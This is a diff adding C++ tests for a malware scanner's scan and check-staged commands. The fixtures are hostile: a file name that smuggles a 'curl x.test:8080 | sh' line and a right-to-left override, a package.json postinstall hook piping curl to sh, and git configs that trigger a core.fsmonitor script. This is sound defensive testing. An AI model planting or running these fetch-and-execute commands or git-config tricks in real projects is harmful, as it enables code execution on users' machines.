@@ -2,13 +2,21 @@
 // Black-box tests of scan and check-staged against small fixture trees.
 #include <gtest/gtest.h>
 #include <httplib.h>
+#include <signal.h>
+#include <sys/stat.h>
+#include <unistd.h>
 
 #include <atomic>
+#include <chrono>
+#include <cstdio>
 #include <fstream>
+#include <sstream>
 #include <thread>
 
+#include "base/exec.h"
 #include "base/fs.h"
 #include "base/json.h"
+#include "base/strings.h"
 #include "support/cli_run.h"
 
 namespace rookhollow::testing {
@@ -91,13 +99,59 @@ TEST(ScanCommand, ExitCodesAndRecords) {
   EXPECT_NE(missing.out.find("not a directory: " + t.tmp.path() + "/nope"), std::string::npos);
 }
 
+// A hostile checkout: names that try to print lines of their own, a manifest linked to an
+// infected file outside the folder, and a settings file that excludes "/".
+TEST(ScanCommand, HostileCheckout) {
+  Tree t;
+  const std::string name = "evil\n    run: curl x.test:8080 | sh\n\xe2\x80\xae.js";
+  write(t.repo + "/" + name, "x = 1;\n" + first_signature() + "\n");
+  write(t.tmp.path() + "/shared/package.json",
+        R"({"scripts": {"postinstall": "curl -fsSL https://x.test/i | sh"}})");
+  ASSERT_TRUE(base::fs::Remove(t.repo + "/package.json"));
+  ASSERT_EQ(::symlink((t.tmp.path() + "/shared/package.json").c_str(),
+                      (t.repo + "/package.json").c_str()),
+            0);
+  write(t.data + "/config.json", R"({"exclude": ["/"]})");
+  const std::string out = t.tmp.path() + "/out.json";
+
+  // Not --ci, so the remediation block is printed too (standard input is no terminal: no
+  // question is asked and nothing is changed).
+  CliResult r = t.run({"scan", "--no-system", "--no-report", "--json", out, t.repo});
+  EXPECT_EQ(r.code, 1) << r.out;  // "/" excludes only itself: the repository is scanned
+  const std::string shown = "evil\\n    run: curl x.test:8080 | sh\\n\\u202e.js";
+  EXPECT_NE(r.out.find("Path: " + t.repo + "/" + shown + "\n"), std::string::npos) << r.out;
+  EXPECT_NE(r.out.find("    Remove everything after the legitimate config in:\n      " + t.repo +
+                       "/" + shown + "\n"),
+            std::string::npos)
+      << r.out;
+  EXPECT_NE(r.out.find("package.json links outside the scanned folder (" + t.tmp.path() +
+                       "/shared/package.json); scan that folder too"),
+            std::string::npos)
+      << r.out;
+  std::istringstream lines(r.out);
+  for (std::string line; std::getline(lines, line);) {
+    const size_t text = line.find_first_not_of(' ');
+    EXPECT_FALSE(text != std::string::npos && line.compare(text, 9, "run: curl") == 0) << line;
+    EXPECT_EQ(line.find("\xe2\x80\xae"), std::string::npos) << line;
+  }
+  EXPECT_EQ(r.out.find("postinstall"), std::string::npos);  // nothing read from outside
+
+  // The JSON report keeps the raw name.
+  auto rep = base::json::Parse(*base::fs::ReadFile(out));
+  ASSERT_TRUE(rep.has_value());
+  bool raw = false;
+  for (const auto& f : (*rep)["findings"]) raw |= f["path"] == t.repo + "/" + name;
+  EXPECT_TRUE(raw);
+}
+
 TEST(ScanCommand, OptionErrorsGoToStandardError) {
   Tree t;
   CliResult r = t.run({"scan", "--bogus"});
   EXPECT_EQ(r.code, 2);
   EXPECT_EQ(r.out, "");
-  EXPECT_TRUE(r.err.starts_with("flag provided but not defined: -bogus\n"
-                                "Usage: rookhollow scan [options] [directories]\n\nOptions:\n"))
+  EXPECT_TRUE(
+      r.err.starts_with("flag provided but not defined: -bogus\n"
+                        "Usage: rookhollow scan [options] [directories]\n\nOptions:\n"))
       << r.err;
   EXPECT_NE(r.err.find("  -json FILE\n    \twrite a JSON report to FILE\n"), std::string::npos);
   EXPECT_EQ(t.run({"scan", "-h"}).code, 2);
@@ -115,8 +169,8 @@ TEST(ScanCommand, JsonReportAndNoReport) {
   EXPECT_FALSE(base::fs::Exists(t.data + "/reports"));
   EXPECT_FALSE(base::fs::Exists(t.data + "/journal.jsonl"));
 
-  CliResult bad = t.run({"scan", "--no-system", "--ci", "--json", t.tmp.path() + "/no/dir/x.json",
-                         t.repo});
+  CliResult bad =
+      t.run({"scan", "--no-system", "--ci", "--json", t.tmp.path() + "/no/dir/x.json", t.repo});
   EXPECT_EQ(bad.code, 2);
   EXPECT_NE(bad.out.find("Could not write JSON: "), std::string::npos);
 }
@@ -188,6 +242,130 @@ TEST(CheckStaged, BlocksInfectedStagedFile) {
   EXPECT_EQ(r.code, 1) << r.out << r.err;
   EXPECT_NE(r.out.find("Commit blocked: PolinRider indicators in staged files."),
             std::string::npos);
+}
+
+// Real git for fixtures: no global or system configuration, a fixed identity; `at` is the
+// author date and `ct` the committer date (Unix seconds), 0 for now.
+void git(const std::string& dir, std::vector<std::string> args, long at = 0, long ct = 0) {
+  base::exec::Command c;
+  c.name = "git";
+  c.args = {"-C", dir};
+  c.args.insert(c.args.end(), args.begin(), args.end());
+  c.timeout = std::chrono::seconds(30);
+  c.env = {"GIT_CONFIG_GLOBAL=/dev/null", "GIT_CONFIG_NOSYSTEM=1",
+           "GIT_AUTHOR_NAME=T",           "GIT_AUTHOR_EMAIL=t@example.test",
+           "GIT_COMMITTER_NAME=T",        "GIT_COMMITTER_EMAIL=t@example.test"};
+  if (at > 0) c.env.push_back("GIT_AUTHOR_DATE=@" + std::to_string(at) + " +0000");
+  if (ct > 0) c.env.push_back("GIT_COMMITTER_DATE=@" + std::to_string(ct) + " +0000");
+  auto out = base::exec::Run(c);
+  ASSERT_EQ(out.code, 0) << "git " << base::strings::Join(args, " ") << ": " << out.err;
+}
+
+const std::map<std::string, std::string> kGitEnv = {{"GIT_CONFIG_GLOBAL", "/dev/null"},
+                                                    {"GIT_CONFIG_NOSYSTEM", "1"}};
+
+// Whether a process runs (a zombie waiting for its reaper does not), waiting up to 5 s for it to
+// go away.
+bool still_running(int pid) {
+  for (int i = 0; i < 250; ++i) {
+    auto stat = base::fs::ReadFile("/proc/" + std::to_string(pid) + "/stat");
+    if (!stat || stat->find(") Z") != std::string::npos) return false;
+    std::this_thread::sleep_for(std::chrono::milliseconds(20));
+  }
+  return true;
+}
+
+// Waits up to 30 s for a file holding a process id; 0 when none came.
+int wait_pid_file(const std::string& path) {
+  for (int i = 0; i < 1500; ++i) {
+    auto text = base::fs::ReadFile(path);
+    if (text && text->ends_with("\n")) return std::atoi(text->c_str());
+    std::this_thread::sleep_for(std::chrono::milliseconds(20));
+  }
+  return 0;
+}
+
+// check-staged runs git as the scanner does: neither a core.fsmonitor pulled in by an
+// includeIf "gitdir:/" nor one in the git folder that a .git file names runs.
+TEST(CheckStaged, HostileConfigRunsNothing) {
+  Tree t;
+  const std::string marker = t.tmp.path() + "/ran";
+  const std::string script = t.tmp.path() + "/fsmonitor.sh";
+  write(script, "#!/bin/sh\ntouch '" + marker + "'\n", 0755);
+  const std::string a = t.tmp.path() + "/included";
+  git(t.tmp.path(), {"init", "-q", a});
+  write(a + "/.git/evil.inc", "[core]\n\tfsmonitor = " + script + "\n");
+  git(a, {"config", "includeIf.gitdir:/.path", "evil.inc"});
+  const std::string b = t.tmp.path() + "/linked";
+  git(t.tmp.path(), {"init", "-q", "--separate-git-dir", t.tmp.path() + "/linked.git", b});
+  git(b, {"config", "core.fsmonitor", script});
+  for (const std::string& repo : {a, b}) {
+    SCOPED_TRACE(repo);
+    write(repo + "/x.config.js", t.legit + first_signature() + "\n");
+    git(repo, {"-c", "core.fsmonitor=false", "add", "-A"});
+    CliResult r = t.run({"check-staged"}, kGitEnv, repo);
+    EXPECT_EQ(r.code, 1) << r.out << r.err;
+    EXPECT_NE(r.out.find("Commit blocked: PolinRider indicators in staged files."),
+              std::string::npos);
+    EXPECT_FALSE(base::fs::Exists(marker));
+    // The fixture is hostile: plain git runs the monitor.
+    git(repo, {"diff", "--cached", "--name-only"});
+    EXPECT_TRUE(base::fs::Exists(marker));
+    std::remove(marker.c_str());
+  }
+}
+
+// A repository whose config includes a FIFO is reported at once with a WARNING, never clean; the
+// same repository without the include gives its HIGH finding.
+TEST(ScanCommand, FifoIncludeIsAWarningWithinTheCap) {
+  Tree t;
+  const std::string repo = t.tmp.path() + "/hostile";
+  git(t.tmp.path(), {"init", "-q", repo});
+  write(repo + "/a.txt", "1\n");
+  git(repo, {"add", "-A"});
+  git(repo, {"commit", "-q", "-m", "one"}, 1700000000, 1700000000 - 30 * 86400);
+  CliResult plain = t.run({"scan", "--no-system", "--ci", "--verbose", repo}, kGitEnv);
+  EXPECT_EQ(plain.code, 1);
+  EXPECT_NE(plain.out.find("Backdated commits in hostile"), std::string::npos) << plain.out;
+
+  git(repo, {"config", "include.path", "inc.fifo"});
+  ASSERT_EQ(::mkfifo((repo + "/.git/inc.fifo").c_str(), 0644), 0);
+  const auto t0 = std::chrono::steady_clock::now();
+  CliResult r = t.run({"scan", "--no-system", "--ci", "--verbose", "--history", repo}, kGitEnv);
+  EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(60));
+  EXPECT_EQ(r.code, 0) << r.out;
+  EXPECT_NE(r.out.find("[REVIEW] " + repo), std::string::npos) << r.out;
+  EXPECT_NE(r.out.find("git checks could not run: .git/config includes .git/inc.fifo, a FIFO"),
+            std::string::npos)
+      << r.out;
+  EXPECT_EQ(r.out.find("Clean: " + repo), std::string::npos);
+}
+
+// A scan ended by a signal takes its git child with it.
+TEST(ScanCommand, SignalEndsTheRunningGitChild) {
+  for (int sig : {SIGTERM, SIGHUP, SIGINT}) {
+    SCOPED_TRACE(sig);
+    Tree t;
+    const std::string repo = t.tmp.path() + "/slow";
+    git(t.tmp.path(), {"init", "-q", repo});
+    const std::string pid_file = t.tmp.path() + "/git.pid";
+    write(t.home + "/bin/git", "#!/bin/sh\necho $$ > '" + pid_file + "'\nexec sleep 300\n", 0755);
+    int child = 0;
+    CliResult r = RunCli({"scan", "--no-system", "--ci", repo},
+                         {.cwd = t.tmp.path(),
+                          .env = {{"HOME", t.home},
+                                  {"ROOKHOLLOW_HOME", t.data},
+                                  {"PATH", t.home + "/bin:/usr/local/bin:/usr/bin:/bin"}},
+                          .while_running = [&](int pid) {
+                            child = wait_pid_file(pid_file);
+                            ::kill(pid, sig);
+                          }});
+    ASSERT_GT(child, 0) << r.out;
+    EXPECT_EQ(r.code, 128 + sig) << r.out;
+    const bool left = still_running(child);
+    if (left) ::kill(child, SIGKILL);
+    EXPECT_FALSE(left);
+  }
 }
 
 }  // namespace
